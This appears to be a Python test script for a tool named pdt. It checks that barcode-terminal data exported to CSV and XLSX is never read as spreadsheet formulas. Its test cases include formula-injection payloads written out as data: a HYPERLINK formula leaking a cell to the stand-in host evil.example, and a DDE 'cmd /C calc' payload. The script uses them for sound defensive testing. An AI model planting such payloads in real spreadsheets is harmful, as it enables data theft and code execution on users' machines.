#!/usr/bin/python3
"""What a spreadsheet makes of pdt's CSV and XLSX: terminal data never becomes a formula.

    spreadsheet_test.py --pdt PATH/pdt --part csv|xlsx

A simulated terminal serves a table of hostile cells (formulas, a link that
would carry another cell away, TAB and CR first, signed and negative zero
quantities, a cp1251 name, a byte cp1251 leaves undefined).

csv:  `pdt receive` writes CSV; each record, with the header, goes through
      Gnumeric's ssconvert, whose own file then says which cells are formulas,
      strings and numbers. None may be a formula, each barcode must read as
      the terminal's text and each quantity as its number. The same file with
      --raw-csv must give formulas (else the check would see nothing). The
      Russian-locale preset csv-excel: ';', BOM, CRLF. The cp1251 name decoded.
xlsx: `pdt receive -o FILE.xlsx` and the bridge's ?format=xlsx, read back with
      openpyxl: barcodes text cells equal to the terminal's, quantities numbers,
      the bad one text and marked, header frozen, the properties.

Exit codes: 0 passed, 1 failed, 77 skipped (no ssconvert, or no openpyxl).
"""
import argparse
import csv
import ctypes
import gzip
import io
import json
import os
import re
import shutil
import signal
import subprocess
import sys
import tempfile
import urllib.request
import xml.etree.ElementTree as ET

SKIP = 77

# (barcode bytes, quantity bytes, the barcode as text, the quantity: an int or a text)
CASES = [
    (b'4600000000015', b'3', '4600000000015', 3),
    (b'=2+3', b'1', '=2+3', 1),
    (b'=HYPERLINK("http://evil.example/?leak="&A2,"click")', b'2',
     '=HYPERLINK("http://evil.example/?leak="&A2,"click")', 2),
    (b'4600000000022', b'=A2*1000', '4600000000022', '=A2*1000'),
    (b'+A1', b'4', '+A1', 4),
    (b'-A1', b'5', '-A1', 5),
    (b'@SUM(A1:A2)', b'6', '@SUM(A1:A2)', 6),
    (b'\t=1+1', b'7', '\t=1+1', 7),
    (b'\r=1+2', b'8', '\r=1+2', 8),
    (b' =3+4', b'9', ' =3+4', 9),
    (b"=cmd|' /C calc'!A0", b'10', "=cmd|' /C calc'!A0", 10),
    (b'NEGATIVE', b'-5', 'NEGATIVE', -5),
    (b'MINUS-ZERO', b'-0', 'MINUS-ZERO', 0),
    (b'PLUS', b'+7', 'PLUS', 7),
    (b'\xcc\xee\xeb\xee\xea\xee', b'11', 'Молоко', 11),  # cp1251
    (b'A\x98B', b'12', 'A\\x98B', 12),  # 98h: no character in cp1251
]
FILE_NAME = 'STOCK.TXT'


class Failure(Exception):
    pass


def check(condition, message):
    if not condition:
        raise Failure(message)


_libc = ctypes.CDLL(None, use_errno=True)


def _die_with_parent():
    _libc.prctl(1, signal.SIGKILL)  # PR_SET_PDEATHSIG: a killed test takes its children along


class Simulator:
    """`pdt simulate --repeat` serving CASES on a pty link, one session after another."""

    def __init__(self, pdt, work):
        self.link = os.path.join(work, 'tty')
        records = os.path.join(work, 'records.csv')
        with open(records, 'wb') as f:
            f.write(b''.join(b + b';' + q + b'\n' for b, q, _, _ in CASES))
        self.process = subprocess.Popen(
            [pdt, 'simulate', '--link', self.link, '--csv', records, '--file-name', FILE_NAME,
             '--repeat'],
            stdin=subprocess.DEVNULL, stdout=subprocess.PIPE, stderr=subprocess.DEVNULL,
            start_new_session=True, preexec_fn=_die_with_parent)
        check(self.process.stdout.readline(), 'the simulator printed no line')

    def stop(self):
        os.killpg(self.process.pid, signal.SIGTERM)
        self.process.wait(10)


def receive(pdt, link, *options):
    """pdt receive's exit code; 5 is expected: one quantity is a formula, no number."""
    result = subprocess.run([pdt, 'receive', link, '-q', *options], stdin=subprocess.DEVNULL,
                            capture_output=True, timeout=60)
    check(result.returncode == 5,
          f'pdt receive {" ".join(options)}: exit {result.returncode}, {result.stderr[-600:]!r}')


def csv_records(data):
    """The records of a CSV file as written, each its exact bytes with its CRLF."""
    records, start, quoted = [], 0, False
    for i, c in enumerate(data):
        if c == ord('"'):
            quoted = not quoted
        elif not quoted and data[i:i + 2] == b'\r\n':
            records.append(data[start:i + 2])
            start = i + 2
    check(start == len(data), 'the CSV does not end with CRLF')
    return records


# ---- Gnumeric ----

GNM = '{http://www.gnumeric.org/v10.dtd}'


def gnumeric_cells(path, work):
    """{(row, column): (kind, text)} as Gnumeric reads the file: kind is 'formula',
    'number' or 'string'."""
    out = os.path.join(work, 'read.gnumeric')
    result = subprocess.run(['ssconvert', path, out], capture_output=True, timeout=60)
    check(result.returncode == 0, f'ssconvert failed: {result.stderr[-400:]!r}')
    root = ET.fromstring(gzip.open(out).read())
    cells = {}
    for cell in root.iter(GNM + 'Cell'):
        value_type = cell.get('ValueType')
        kind = {None: 'formula', '40': 'number', '60': 'string'}.get(value_type, value_type)
        cells[(int(cell.get('Row')), int(cell.get('Col')))] = (kind, cell.text or '')
    return cells


def same_text(read, expected):
    # XML turns a CR into a line feed.
    return read == expected or read == expected.replace('\r', '\n')


def check_csv(pdt, sim, work):
    plain = os.path.join(work, 'plain.csv')
    receive(pdt, sim.link, '-o', plain)
    data = open(plain, 'rb').read()
    records = csv_records(data)
    check(records[0] == b'barcode,quantity\r\n', f'header {records[0]!r}')
    check(len(records) == len(CASES) + 1, f'{len(records) - 1} records for {len(CASES)}')
    # One file per record: Gnumeric guesses the delimiter from the whole file,
    # and a file of nothing but hostile cells leads its guess astray.
    for record, (_, _, barcode, quantity) in zip(records[1:], CASES):
        path = os.path.join(work, 'one.csv')
        with open(path, 'wb') as f:
            f.write(records[0] + record)
        cells = gnumeric_cells(path, work)
        row = {col: cells.get((1, col), ('empty', '')) for col in (0, 1)}
        what = f'record {record!r} reads as {row}'
        check(all(kind != 'formula' for kind, _ in row.values()), 'a formula: ' + what)
        # Digits only are a number to a spreadsheet reading CSV (XLSX keeps them text).
        kind = 'number' if barcode.isdigit() else 'string'
        check(row[0][0] == kind and same_text(row[0][1], barcode), 'barcode: ' + what)
        if isinstance(quantity, int):
            check(row[1] == ('number', str(quantity)), 'quantity: ' + what)
        else:
            check(row[1][0] == 'string' and row[1][1] == quantity, 'quantity: ' + what)
    print(f'csv: {len(CASES)} records, none a formula in Gnumeric')

    # The check sees formulas where there are some: --raw-csv writes the cells as they came.
    raw = os.path.join(work, 'raw.csv')
    receive(pdt, sim.link, '-o', raw, '--raw-csv')
    raw_records = csv_records(open(raw, 'rb').read())
    formulas = 0
    for record in raw_records[2:5]:  # =2+3, =HYPERLINK(...), =A2*1000
        path = os.path.join(work, 'one.csv')
        with open(path, 'wb') as f:
            f.write(raw_records[0] + record)
        formulas += sum(kind == 'formula' for kind, _ in gnumeric_cells(path, work).values())
    check(formulas == 3, f'--raw-csv gave {formulas} formulas of 3 in Gnumeric')
    check(b'\xcc\xee\xeb' in open(raw, 'rb').read(), '--raw-csv decoded the cp1251 bytes')
    print('csv: --raw-csv gives the 3 formulas (the check sees them)')

    # The cp1251 name, decoded by default and by --encoding cp1251.
    for options in ([], ['--encoding', 'cp1251']):
        path = os.path.join(work, 'named.csv')
        receive(pdt, sim.link, '-o', path, *options)
        text = open(path, 'rb').read().decode('utf-8')  # strict: UTF-8 indeed
        rows = list(csv.reader(io.StringIO(text, newline='')))
        check(rows[15] == ['Молоко', '11'] and rows[16] == ['A\\x98B', '12'],
              f'{options}: the cp1251 rows read {rows[15:17]}')

    # The Russian-locale preset.
    excel = os.path.join(work, 'excel.csv')
    receive(pdt, sim.link, '-o', excel, '--format', 'csv-excel')
    data = open(excel, 'rb').read()
    check(data.startswith(b'\xef\xbb\xbfbarcode;quantity\r\n'), f'csv-excel begins {data[:40]!r}')
    rows = list(csv.reader(io.StringIO(data[3:].decode('utf-8'), newline=''), delimiter=';'))
    plain_rows = list(csv.reader(io.StringIO(open(plain, 'rb').read().decode(), newline='')))
    check(rows == plain_rows, 'csv-excel holds other cells than csv')
    check(data.count(b'\n') == data.count(b'\r\n'), 'csv-excel has a line without CR')
    print('csv: cp1251 decoded, csv-excel is ; BOM CRLF')


# ---- XLSX ----

def xstring(value):
    """A cell's text with OOXML's _xHHHH_ escapes of control characters undone,
    as Excel reads them (openpyxl leaves them)."""
    if not isinstance(value, str):
        return value
    return re.sub(r'_x([0-9A-Fa-f]{4})_', lambda m: chr(int(m.group(1), 16)), value)


def check_workbook(path, where):
    import openpyxl
    book = openpyxl.load_workbook(path)
    sheet = book.active
    check([c.value for c in sheet[1]] == ['barcode', 'quantity'], f'{where}: header')
    check(sheet.freeze_panes == 'A2', f'{where}: frozen at {sheet.freeze_panes}')
    check(book.properties.title == FILE_NAME, f'{where}: title {book.properties.title!r}')
    check(book.properties.created is not None, f'{where}: no time in the properties')
    for row, (_, _, barcode, quantity) in enumerate(CASES, start=2):
        b, q = sheet.cell(row, 1), sheet.cell(row, 2)
        check(b.data_type == 's' and xstring(b.value) == barcode,
              f'{where}: barcode {b.value!r} ({b.data_type}) for {barcode!r}')
        if isinstance(quantity, int):
            check(q.data_type == 'n' and q.value == quantity,
                  f'{where}: quantity {q.value!r} ({q.data_type}) for {quantity}')
        else:
            check(q.data_type == 's' and q.value == quantity and q.comment is not None
                  and q.fill.fgColor.rgb.endswith('FFFF00'),
                  f'{where}: the bad quantity {q.value!r} is not text, marked')
    check(sheet.column_dimensions['A'].width >= len(CASES[2][2]) - 2 or
          sheet.column_dimensions['A'].width >= 40, f'{where}: column A too narrow')


def check_xlsx(pdt, sim, work):
    path = os.path.join(work, 'stock.xlsx')
    receive(pdt, sim.link, '-o', path)
    check_workbook(path, 'pdt receive -o stock.xlsx')
    print('xlsx: pdt receive -o stock.xlsx read back')
    if shutil.which('ssconvert'):
        # A spreadsheet program's view too: no formula, every barcode text.
        cells = gnumeric_cells(path, work)
        check(not [c for c in cells.values() if c[0] == 'formula'], 'Gnumeric sees a formula')
        check(all(cells[(row, 0)][0] == 'string' for row in range(1, len(CASES) + 1)),
              'Gnumeric reads a barcode of the XLSX as no text')
        print('xlsx: Gnumeric reads it without formulas, barcodes as text')

    token_file = os.path.join(work, 'token')
    serve = subprocess.Popen(
        [pdt, 'serve', sim.link, '--listen', '127.0.0.1:0', '--token-file', token_file],
        stdin=subprocess.DEVNULL, stdout=subprocess.PIPE, stderr=subprocess.DEVNULL,
        start_new_session=True, preexec_fn=_die_with_parent)
    try:
        base = re.search(r'http://[^\s/]+', serve.stdout.readline().decode()).group(0)
        # The token file's first word (its later lines may hold more).
        token = open(token_file).read().split()[0]

        def get(url, accept='*/*'):
            # The token on every request: a service that asks for it on reads too passes.
            request = urllib.request.Request(url, headers={'X-PDT-Token': token,
                                                           'Accept': accept})
            return urllib.request.urlopen(request, timeout=60)

        start = urllib.request.Request(base + '/api/downloads', data=b'', method='POST',
                                       headers={'X-PDT-Token': token})
        download = json.load(urllib.request.urlopen(start, timeout=10))
        records = f"{base}/api/downloads/{download['id']}/records"
        # The event stream closes after the download's end.
        get(f"{base}/api/downloads/{download['id']}/events").read()
        with get(records + '?format=xlsx') as response:
            check(response.headers['Content-Type'].startswith(
                'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet'),
                f"?format=xlsx is {response.headers['Content-Type']}")
            disposition = response.headers.get('Content-Disposition', '')
            check(re.search(r'filename="STOCK-\d{8}-\d{6}\.xlsx"', disposition),
                  f'?format=xlsx named {disposition!r}')
            with open(os.path.join(work, 'bridge.xlsx'), 'wb') as f:
                f.write(response.read())
        check_workbook(os.path.join(work, 'bridge.xlsx'), 'the bridge\'s ?format=xlsx')
        with get(records, 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet') \
                as response:
            check(response.read()[:2] == b'PK', 'Accept: the XLSX type gives no workbook')
        with get(records + '?format=csv') as response:
            check(response.headers['Content-Type'] == 'text/csv; charset=utf-8', 'csv type')
            check('Молоко' in response.read().decode('utf-8'), 'the bridge\'s CSV: no Молоко')
        print('xlsx: the bridge\'s ?format=xlsx and Accept read back; its CSV is UTF-8')
    finally:
        os.killpg(serve.pid, signal.SIGTERM)
        serve.wait(10)


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument('--pdt', required=True)
    parser.add_argument('--part', choices=['csv', 'xlsx'], required=True)
    args = parser.parse_args()
    if args.part == 'csv' and not shutil.which('ssconvert'):
        print('skipped: no ssconvert (Debian gnumeric; scripts/setup.sh installs it)')
        return SKIP
    if args.part == 'xlsx':
        try:
            import openpyxl  # noqa: F401
        except ImportError:
            print('skipped: no openpyxl (Debian python3-openpyxl; scripts/setup.sh installs it)')
            return SKIP
    with tempfile.TemporaryDirectory(prefix='pdt-spreadsheet-') as work:
        sim = Simulator(args.pdt, work)
        try:
            (check_csv if args.part == 'csv' else check_xlsx)(args.pdt, sim, work)
        except Failure as failure:
            print(f'FAILED: {failure}')
            return 1
        finally:
            sim.stop()
    return 0


if __name__ == '__main__':
    sys.exit(main())
